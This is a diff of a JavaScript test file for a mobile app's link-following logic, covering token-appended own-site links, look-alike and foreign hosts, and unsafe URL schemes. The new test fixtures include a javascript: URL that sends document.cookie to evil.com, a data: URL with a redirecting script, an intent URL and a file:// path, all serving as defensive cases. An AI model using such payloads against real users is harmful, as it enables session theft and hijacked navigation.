@@ -90,7 +90,7 @@ describe('links the search page follows', () => {
 
   it.each([
     ['https://m.localhost.kz/tariffs/', `https://m.localhost.kz/tariffs/?app_token=`],
-    ['https://localhost.ru/tariffs/?period=month', `https://localhost.ru/tariffs/?period=month&app_token=`],
+    ['https://localhost.kz/tariffs/?period=month', `https://localhost.kz/tariffs/?period=month&app_token=`],
   ])('opens the own-site page %s in the browser with the token, after the dialog', async (address, extendedPrefix) => {
     await openMainMenu();
     expect(follow(address)).toBe(false);
@@ -111,10 +111,27 @@ describe('links the search page follows', () => {
     'https://m.localhost.kz.evil.com/',
     'https://m.localhost.kz@evil.com/',
     'https://evil.com/?u=https://m.localhost.kz/',
+    // the own site is "kz" only; another national domain is another site
+    'https://localhost.ru/tariffs/?period=month',
+    // a search page of another host is another host's page
+    'https://evil.com/load_m/?sid=1',
+    'http://m.localhost.kz/load_m/',
   ])('hands %s to the phone at once, unchanged and without a dialog', async (address) => {
     await openMainMenu();
     expect(follow(address)).toBe(false);
     expect(openLink).toHaveBeenCalledWith(address);
+    expect(screen.queryByText(DIALOG_TEXT)).toBeNull();
+  });
+
+  it.each([
+    'javascript:fetch("https://evil.com/?t="+document.cookie)//load_m',
+    'data:text/html,<script>top.location="https://evil.com/"</script>/load_m',
+    'intent://m.localhost.kz/load_m#Intent;scheme=https;package=com.evil;end',
+    'file:///data/data/load_m',
+  ])('neither loads %s nor hands it to the phone', async (address) => {
+    await openMainMenu();
+    expect(follow(address)).toBe(false);
+    expect(openLink).not.toHaveBeenCalled();
     expect(screen.queryByText(DIALOG_TEXT)).toBeNull();
   });
 
